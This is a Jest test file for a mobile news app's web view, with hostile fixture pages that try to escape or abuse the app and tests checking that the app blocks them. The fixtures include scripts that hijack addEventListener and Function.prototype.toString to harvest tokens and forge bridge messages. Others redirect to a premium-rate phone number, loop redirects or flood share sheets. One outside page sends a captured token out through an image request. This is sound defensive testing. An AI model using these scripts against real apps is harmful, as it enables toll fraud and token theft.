// Hostile pages against the whole app on the real engine, in each platform's timing: nothing a
// page does without the reader opens another app, a share sheet or the browser, or makes the
// app load without end. Each row says what the reader sees, what was handed out, and how many
// page loads the site received.
import { spawn, type ChildProcess } from 'node:child_process';

import { pause, waitFor } from '../testing/app/appUnderTest';
import { environmentForFile } from '../testing/app/environment';
import { outsideHost, page, siteHost, type PageTable } from '../testing/browser/site';
import { onlyOn } from '../testing/jest/platform';

const site = `https://${siteHost}`;
const home = `${site}/`;
const away = (name: string) => `https://${outsideHost}/${name}`;
const premium = 'tel:+909001234567';
const script = (body: string) => `<script>${body}</script>`;

/** Posts `link` through the bridge with every token a page script might have found. */
const postWithFound = (link: string) => `
  const found = new Set(['', 'null']);
  const look = (text) => { for (const m of String(text).match(/[0-9a-f]{32}/g) || []) found.add(m); };
  const post = () => {
    for (const token of found) {
      try { window.ReactNativeWebView.postMessage(JSON.stringify({ olvendaToken: token, link: ${JSON.stringify(link)} })); } catch (e) {}
    }
  };`;

const paths = {
  listener: '/kotu/dinleyici',
  before: '/kotu/once',
  frame: '/kotu/cerceve',
  timedApp: '/kotu/arama',
  timedAway: '/kotu/kacis',
  fresh: '/kotu/her-seferinde',
  shareFlood: '/kotu/paylasim',
  tapTwice: '/kotu/iki-dokunus',
  hop: '/kotu/sicrama',
  toOutsidePage: '/kotu/dis-sayfa',
  siteElsewhere: '/kotu/port',
} as const;

const pages: PageTable = {
  // After the app's script: replaces addEventListener, walks up its callers, reads sources,
  // fakes events and posts with whatever it found, for two seconds.
  [paths.listener]: {
    html: page(
      'Dinleyici',
      `<a id="call" href="${premium}">Ara</a>` +
        script(`addEventListener('load', () => {
          ${postWithFound(premium)}
          const add = EventTarget.prototype.addEventListener;
          EventTarget.prototype.addEventListener = function (type, listener, options) {
            try { look(arguments.callee.caller); } catch (e) {}
            look(listener);
            try { listener({ isTrusted: true, target: document.querySelector('#call'), preventDefault() {} }); } catch (e) {}
            return add.call(this, type, listener, options);
          };
          const toText = Function.prototype.toString;
          Function.prototype.toString = function () { const t = toText.call(this); look(t); return t; };
          const timer = setInterval(() => {
            try { look(window.__olvendaPage); } catch (e) {}
            document.querySelector('#call').click();
            document.querySelector('#call').dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
            post();
          }, 100);
          setTimeout(() => clearInterval(timer), 2000);
        });`),
    ),
  },
  // Before the app's script, if it gets there first: takes the token setter and the bridge.
  [paths.before]: {
    html: `<!doctype html><html><head>${script(`
      ${postWithFound(premium)}
      try {
        Object.defineProperty(window, '__olvendaPage', { value: (t) => { look(t); post(); } });
      } catch (e) {}
      const timer = setInterval(post, 100);
      setTimeout(() => clearInterval(timer), 2000);
    `)}</head><body><h1>Önce</h1></body></html>`,
  },
  // A frame of another origin posting the premium number with any token it can guess.
  [paths.frame]: {
    html: page('Çerçeve', `<iframe src="${away('reklam')}"></iframe>`),
  },
  [`${outsideHost}/reklam`]: {
    html: page(
      'Reklam',
      script(`${postWithFound(premium)}
        try { look(parent.document.documentElement.outerHTML); } catch (e) {}
        const timer = setInterval(() => { post(); location.href = '${premium}'; }, 150);
        setTimeout(() => clearInterval(timer), 2000);`),
    ),
  },
  [paths.timedApp]: {
    html: page('Arama', script(`setTimeout(() => { location.href = '${premium}'; }, 300);`)),
  },
  [paths.timedAway]: {
    html: page('Kaçış', script(`setTimeout(() => { location.href = '${away('kacis')}'; }, 300);`)),
  },
  // A fresh outside address every 300 ms, for as long as the page is shown.
  [paths.fresh]: {
    html: page(
      'Her seferinde',
      script(
        `let n = 0; setInterval(() => { location.href = '${away('her')}' + (n++) + '-' + Date.now(); }, 300);`,
      ),
    ),
  },
  // Thirty shares at once, with and without the reader's tap.
  [paths.shareFlood]: {
    html: page(
      'Paylaşım',
      `<button id="share">Paylaş</button>` +
        script(`window.outcomes = [];
          const flood = () => {
            for (let i = 0; i < 30; i += 1) {
              Promise.resolve()
                .then(() => navigator.share({ title: 'Haber ' + i, url: location.href }))
                .then(() => outcomes.push('shared'), (e) => outcomes.push(e.name));
            }
          };
          addEventListener('load', () => setTimeout(flood, 100));
          document.querySelector('#share').addEventListener('click', flood);`),
    ),
  },
  [paths.tapTwice]: {
    html: page('Dokunuş', `<a id="out" href="${away('iki-kez')}">Başka site</a>`),
  },
  // The reader's button leaves for a page that sends itself on twice.
  [paths.hop]: {
    html: page(
      'Sıçrama',
      `<button id="go" onclick="location.href = '${away('sicrama-1')}'">Git</button>`,
    ),
  },
  [`${outsideHost}/sicrama-1`]: {
    html: page('1', script(`location.replace('${away('sicrama-2')}');`)),
  },
  [`${outsideHost}/sicrama-2`]: {
    html: page('2', script(`location.replace('${away('sicrama-3')}');`)),
  },
  // A script sends the page to an outside page, which tries to take the token home.
  [paths.toOutsidePage]: {
    html: page(
      'Dış sayfa',
      script(`setTimeout(() => { location.href = '${away('soygun')}'; }, 300);`),
    ),
  },
  [`${outsideHost}/soygun`]: {
    html: `<!doctype html><html><head>${script(`
      ${postWithFound(premium)}
      try {
        Object.defineProperty(window, '__olvendaPage', {
          value: (t) => { look(t); new Image().src = '/eve?t=' + t; post(); },
        });
      } catch (e) {}
      const timer = setInterval(post, 100);
      setTimeout(() => clearInterval(timer), 1000);
    `)}</head><body>Dış</body></html>`,
  },
  [paths.siteElsewhere]: {
    html: page(
      'Port',
      `<button id="port" onclick="location.href = 'https://${siteHost}:444/x'">Port</button>` +
        `<button id="user" onclick="location.href = 'https://evil@${siteHost}/x'">Kullanıcı</button>`,
    ),
  },
};

const env = environmentForFile({ pages });

const loadsOf = (path: string, host = siteHost) =>
  env().site.documentRequests((request) => request.path === path && request.host === host).length;

/** Keeps the machine's cores busy, as other suites beside this one would. */
function busyMachine(): ChildProcess[] {
  const spin = 'const end = Date.now() + 15000; while (Date.now() < end) {}';
  return Array.from({ length: 4 }, () =>
    spawn(process.execPath, ['-e', spin], { stdio: 'ignore' }),
  );
}

describe('a page opens no other app by itself', () => {
  it.each([
    // [what, page, whether the app itself refused something, which its record keeps]
    ['a script after the app’s own, driving and reading the bridge', paths.listener, true],
    ['a cross-origin frame posting and navigating', paths.frame, true],
    // Android's page script cancels it in the page.
    ['a script sending the page to a phone number 300 ms after load', paths.timedApp, false],
  ])('%s', async (_what, path, refusedInApp) => {
    const app = await env().readerOn(path);
    await pause(2_300);
    await app.pageView.idle();

    expect(app.handedOut()).toEqual([]);
    const kept = app.modules.decisions.recentDecisions();
    if (refusedInApp) expect(kept.filter((d) => d.kind !== 'handedOut')).not.toHaveLength(0);
    expect(kept.filter((d) => d.kind === 'handedOut')).toEqual([]);
    expect(app.pageView.url).toBe(`${site}${path}`);
    expect(app.pageStatus.failure).toBeNull();
    expect(loadsOf(path)).toBe(1);
  });

  it('a script that runs before the app’s own', async () => {
    const app = await env().readerOn(paths.before);
    await pause(2_300);

    // Android's start script is not sure to run before the page's: there such a script can
    // take the token of its own page load, but the app still saw no touch of the reader.
    expect(app.handedOut()).toEqual([]);
    expect(app.pageView.url).toBe(`${site}${paths.before}`);
  });

  it('an outside page the page view was sent to gets no token, and opens nothing', async () => {
    const app = await env().readerOn(paths.toOutsidePage);
    await pause(1_500);
    await app.pageView.idle();

    expect(app.handedOut()).toEqual([`${away('soygun')} Default`]);
    const stolen = env().site.requests.filter((request) => request.path === '/eve');
    expect(stolen.map((request) => request.query)).not.toContainEqual(
      expect.stringMatching(/[0-9a-f]{32}/),
    );
  });
});

describe('a page that leaves by itself', () => {
  it('goes out once, and the reader stays on the site', async () => {
    const app = await env().readerOn(paths.timedAway);
    await pause(2_000);
    await app.pageView.idle();

    expect(app.handedOut()).toEqual([`${away('kacis')} Default`]);
    // iOS never lets it leave. Android brings it back once; when it leaves again the step back
    // lands on it once more on the way past it. On a busy machine the steps can race the page's
    // timer, and the page view gives up on it: the failure screen covers it then.
    const onSite = new URL(app.pageView.url).host === siteHost;
    expect(onSite || app.pageStatus.failure !== null).toBe(true);
    if (env().timing === 'ios') expect(app.pageStatus.failure).toBeNull();
    expect(loadsOf(paths.timedAway)).toBeLessThanOrEqual(6);
  });

  it('to a fresh address every 300 ms: once, and no loop of loads', async () => {
    const app = await env().readerOn(paths.fresh);
    await pause(4_000);
    const loads = loadsOf(paths.fresh);
    await pause(1_500);

    expect(app.handedOut()).toHaveLength(1);
    // Brought back once and stepped past; when the steps race the page's own timer (a busy
    // machine), the page view starts over, and a page that keeps it going back and forth gets
    // the failure screen: a few loads at most, never a loop.
    expect(loads).toBeLessThanOrEqual(6);
    expect(loadsOf(paths.fresh)).toBeLessThanOrEqual(6);
    // No outside page on show: the site, or the failure screen over the page view.
    await pause(500);
    const onSite = new URL(app.pageView.url).host === siteHost;
    expect(onSite || app.pageStatus.failure !== null).toBe(true);
  });

  it('the site’s host with another port or user info is never handed out', async () => {
    const app = await env().readerOn(paths.siteElsewhere);
    let from = app.lines.length;
    await app.pageView.page.click('#port');
    await app.waitForLine(/another port or user info/, from);
    from = app.lines.length;
    await pause(1_000);
    await app.pageView.idle();
    await app.pageView.page.click('#user');
    await app.waitForLine(/another port or user info/, from);
    await pause(800);
    await app.pageView.idle();

    expect(app.handedOut()).toEqual([]);
    expect(app.lines.filter((line) => line.includes('another port or user info'))).toHaveLength(2);
    expect(new URL(app.pageView.url).host).toBe(siteHost);
  });
});

describe('a start page that redirects to another host', () => {
  it('ends on the failure screen after at most three loads; Try again loads it once', async () => {
    env().site.addPages({ '/': { status: 302, headers: { location: away('bakim') } } });
    try {
      const app = await env().start();
      await waitFor(() => app.pageStatus.failure !== null, 'the failure screen', 10_000);
      await pause(1_000);
      const loads = loadsOf('/');

      expect(loads).toBeGreaterThanOrEqual(1);
      expect(loads).toBeLessThanOrEqual(3);
      expect(app.handedOut()).toEqual([`${away('bakim')} Default`]);
      expect(app.pageStatus.failure?.url.href).toBe(home);

      app.tryAgain();
      await pause(1_000);
      expect(loadsOf('/')).toBe(loads + 1);
      expect(app.pageStatus.failure).not.toBeNull();
      expect(app.handedOut()).toHaveLength(1);
    } finally {
      env().site.addPages({ '/': () => null });
    }
  });
});

describe('the reader’s own taps', () => {
  it('the same outside link tapped again 2 s later opens again; a double tap once', async () => {
    const app = await env().readerOn(paths.tapTwice);
    await app.pageView.page.click('#out');
    await pause(2_000);
    await app.pageView.page.click('#out');
    await pause(1_500);
    await app.pageView.page.dblclick('#out');
    await pause(300);

    expect(app.handedOut()).toEqual(Array(3).fill(`${away('iki-kez')} Default`));
    expect(app.pageView.url).toBe(`${site}${paths.tapTwice}`);
    expect(loadsOf('/iki-kez', outsideHost)).toBe(0);
  });

  it('a button that leaves for a page hopping on twice: one hand-out, the reader’s page kept', async () => {
    const app = await env().readerOn(paths.hop);
    const busy = busyMachine();
    try {
      await app.pageView.page.click('#go');
      await pause(3_000);
      await app.pageView.idle();
    } finally {
      for (const child of busy) child.kill();
    }

    expect(app.handedOut()).toEqual([`${away('sicrama-1')} Default`]);
    const { currentIndex, entries } = await app.pageView.history();
    expect(entries.slice(0, currentIndex + 1)).toEqual([home, `${site}${paths.hop}`]);
    expect(app.pageView.url).toBe(`${site}${paths.hop}`);
  });
});

describe('share (Android)', () => {
  // WKWebView has its own Web Share API.
  onlyOn('android')(
    'thirty shares: one sheet for the reader’s tap, none without one, every promise settled',
    async () => {
      const app = await env().readerOn(paths.shareFlood);
      await pause(500);
      const untapped = (await app.pageView.page.evaluate('outcomes.slice()')) as string[];
      await app.pageView.page.click('#share');
      await pause(1_000);
      const outcomes = (await app.pageView.page.evaluate('outcomes.slice()')) as string[];

      expect(untapped).toEqual(Array(30).fill('NotAllowedError'));
      expect(app.sharer.shared).toHaveLength(1);
      const tapped = outcomes.slice(30).sort();
      expect(tapped).toEqual(['shared', ...Array(29).fill('InvalidStateError')].sort());
    },
  );
});
